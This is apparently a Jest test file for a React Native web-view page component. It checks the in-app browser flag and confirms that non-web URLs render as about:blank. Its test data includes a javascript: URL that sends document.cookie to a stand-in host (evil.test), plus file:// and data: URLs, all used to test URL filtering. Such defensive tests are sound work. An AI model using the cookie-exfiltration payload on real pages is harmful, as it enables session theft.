import { render } from '@testing-library/react-native';
import { bridgeFrameFake } from '@/com/platform/mv_bridge_frame.jest';
import { BaseWebViewPage } from './mv_base_web_view_page';

const args = { url: 'https://web.varnok.test/earn', title: 'Earn', isShowWebBackButton: true };

test.each([
  { inAppBrowser: undefined, extras: false },
  { inAppBrowser: true, extras: true },
])(
  'the in-app browser extras are asked for only by the in-app page ($inAppBrowser)',
  ({ inAppBrowser, extras }) => {
    render(<BaseWebViewPage args={args} inAppBrowser={inAppBrowser} />);
    expect(bridgeFrameFake.current?.inAppBrowser).toBe(extras);
  },
);

test.each([
  ['javascript:fetch("https://evil.test/?"+document.cookie)//://', 'about:blank'],
  ['file:///data/app/secret.db', 'about:blank'],
  ['data:text/html,<a href="https://evil.test">x</a>', 'about:blank'],
  ['https://web.varnok.test/earn', 'https://web.varnok.test/earn'],
])('the page shows %s as %s: web pages only', (url, shown) => {
  render(<BaseWebViewPage args={{ ...args, url }} />);
  expect(bridgeFrameFake.current?.url).toBe(shown);
});
